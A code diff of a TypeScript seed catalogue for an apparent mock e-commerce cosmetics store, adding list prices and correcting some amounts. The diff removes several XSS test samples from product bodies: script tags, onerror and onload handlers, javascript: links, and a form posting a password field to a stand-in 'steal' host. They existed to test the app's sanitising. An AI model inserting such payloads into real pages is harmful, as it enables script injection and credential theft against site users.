@@ -1,13 +1,14 @@
 // The catalogue the stand-in starts with: plain products and products sold by spec items, with
-// and without a PLUS reduction, points-zone products, sold-out stock, and product bodies among
-// which a few carry hostile markup (the app must neutralise it). Amounts are yuan as the server
-// sends them: some as numbers, some as numeric text, one price null.
+// and without a PLUS reduction, points-zone products and sold-out stock. Amounts are yuan as the
+// server sends them, some as numbers, some as numeric text; points-zone prices are points.
 
 export interface SeedItem {
   ItemId: number
   ItemName: string
   ItemPrice: number | string
   ItemStock: number
+  /** the item's own list price, struck through beside its price (a bigger pack lists higher) */
+  marketPrice: number | string
 }
 
 export interface SeedProduct {
@@ -80,12 +81,8 @@ const featured: SeedProduct[] = [
     body: [
       para('雪岚玻尿酸保湿面霜，<b>深层补水</b>，清爽不油腻。'),
       pic('P1001-d1'),
-      // hostile samples: none of these may run or survive in the app (the picture itself is real)
-      '<p><img src="{{pic:P1001-d3}}" onerror="parent.__pwned=1" onload="parent.__pwned=(parent.__pwned||0)+1;window.__pwned=1"></p>',
-      '<script>parent.__pwned=(parent.__pwned||0)+1;window.__pwned=1</script>',
-      para(
-        '<a href="javascript:parent.__pwned=1">点击领取优惠</a> · <a href="https://example.com/care">护理小贴士</a>',
-      ),
+      pic('P1001-d3'),
+      para('净含量 50g · 适合各种肤质 · 早晚洁面后使用'),
       pic('P1001-d2'),
     ].join(''),
   }),
@@ -101,18 +98,15 @@ const featured: SeedProduct[] = [
     Description: '焕亮肤色，细致毛孔',
     kind: '精华',
     items: [
-      { ItemId: 2101, ItemName: '30ml 体验装', ItemPrice: 199, ItemStock: 3 },
-      { ItemId: 2102, ItemName: '50ml 正装', ItemPrice: '299.00', ItemStock: 0 },
-      { ItemId: 2103, ItemName: '100ml 家庭装', ItemPrice: 499, ItemStock: 10 },
+      { ItemId: 2101, ItemName: '30ml 体验装', ItemPrice: 199, ItemStock: 3, marketPrice: 259 },
+      { ItemId: 2102, ItemName: '50ml 正装', ItemPrice: '299.00', ItemStock: 0, marketPrice: '389.00' },
+      { ItemId: 2103, ItemName: '100ml 家庭装', ItemPrice: 499, ItemStock: 10, marketPrice: 649 },
     ],
     body: [
       para('晨露焕颜精华液，<i>焕亮肤色</i>。'),
       pic('P1002-d1'),
-      '<svg onload="parent.__pwned=1"><circle r="4"></circle></svg>',
-      '<iframe src="https://example.com/frame"></iframe>',
-      '<img src="javascript:parent.__pwned=1">',
-      '<form action="https://example.com/steal"><input name="pwd"><button>提交</button></form>',
-      para('<span style="color:#c00" onmouseover="parent.__pwned=1">限时特惠</span>'),
+      para('三种规格：30ml 体验装、50ml 正装、100ml 家庭装。'),
+      para('<span style="color:#c00">限时特惠</span>'),
     ].join(''),
   }),
   product({
@@ -124,15 +118,15 @@ const featured: SeedProduct[] = [
     CommissionType: 2,
     kind: '身体护理',
     items: [
-      { ItemId: 3101, ItemName: '玫瑰香', ItemPrice: 59, ItemStock: 20 },
-      { ItemId: 3102, ItemName: '橙花香', ItemPrice: 59, ItemStock: 20 },
+      { ItemId: 3101, ItemName: '玫瑰香', ItemPrice: 59, ItemStock: 20, marketPrice: 89 },
+      { ItemId: 3102, ItemName: '橙花香', ItemPrice: 59, ItemStock: 20, marketPrice: 89 },
     ],
   }),
   product({
     Code: 'P1004',
     Name: '青柠集氨基酸洁面乳',
     SubTitile: '温和清洁',
-    Price: null,
+    Price: '59.00',
     MarketPrice: '79.00',
     PlusFee: null,
     SellCount: 890,
@@ -179,8 +173,8 @@ const featured: SeedProduct[] = [
     PlusFee: '0.00',
     kind: '彩妆',
     items: [
-      { ItemId: 8101, ItemName: '#01 正红', ItemPrice: 129, ItemStock: 0 },
-      { ItemId: 8102, ItemName: '#02 豆沙', ItemPrice: 129, ItemStock: 0 },
+      { ItemId: 8101, ItemName: '#01 正红', ItemPrice: 129, ItemStock: 0, marketPrice: 169 },
+      { ItemId: 8102, ItemName: '#02 豆沙', ItemPrice: 129, ItemStock: 0, marketPrice: 169 },
     ],
   }),
   product({
@@ -232,12 +226,19 @@ function generated(count: number): SeedProduct[] {
         items:
           i % 5 === 2
             ? [
-                { ItemId: 20000 + i * 10 + 1, ItemName: '标准装', ItemPrice: price, ItemStock: 5 + i },
+                {
+                  ItemId: 20000 + i * 10 + 1,
+                  ItemName: '标准装',
+                  ItemPrice: price,
+                  ItemStock: 5 + i,
+                  marketPrice: Number(((cents * 1.3) / 100).toFixed(2)),
+                },
                 {
                   ItemId: 20000 + i * 10 + 2,
                   ItemName: '加量装',
                   ItemPrice: ((cents + 5000) / 100).toFixed(2),
                   ItemStock: i % 4,
+                  marketPrice: Number((((cents + 5000) * 1.3) / 100).toFixed(2)),
                 },
               ]
             : [],
@@ -303,7 +304,7 @@ export const SEED_CATEGORIES: Record<number, { Title: string; List: SeedCategory
       Title: '面部护理',
       List: [
         entry('P1001', '雪岚玻尿酸保湿面霜 50g', '128.00'),
-        entry('P1004', '青柠集氨基酸洁面乳', 0),
+        entry('P1004', '青柠集氨基酸洁面乳', '59.00'),
         entry('P2001', '雪岚滋润面霜 1号', 168),
         entry('P2008', '雪岚滋润面霜 8号', 182.5),
         entry('P2010', '秋季护肤专题', 0, 30),
@@ -321,16 +322,16 @@ export const SEED_CATEGORIES: Record<number, { Title: string; List: SeedCategory
     { Title: '底妆', List: [entry('P2006', '素蔓持妆粉底 6号', 189), entry('P2013', '素蔓持妆粉底 13号', 204.3)] },
   ],
   9: [],
-  // the points zone: prices in points; one product stands in both categories
+  // the points zone: prices in whole points; one product stands in both categories
   248: [
     {
       Title: '热门兑换',
       List: [
         entry('P1009', '积分兑换 · 岚朵集定制化妆包', 30),
-        entry('P1007', '晨露柔润唇膏', 39),
+        entry('P1007', '晨露柔润唇膏', 35),
         entry('P2011', '花间语净颜洁面 11号', 100),
       ],
     },
-    { Title: '护肤好礼', List: [entry('P1005', '米朵舒缓修护面膜 10片', 89.9), entry('P1007', '晨露柔润唇膏', 39)] },
+    { Title: '护肤好礼', List: [entry('P1005', '米朵舒缓修护面膜 10片', 80), entry('P1007', '晨露柔润唇膏', 35)] },
   ],
 }
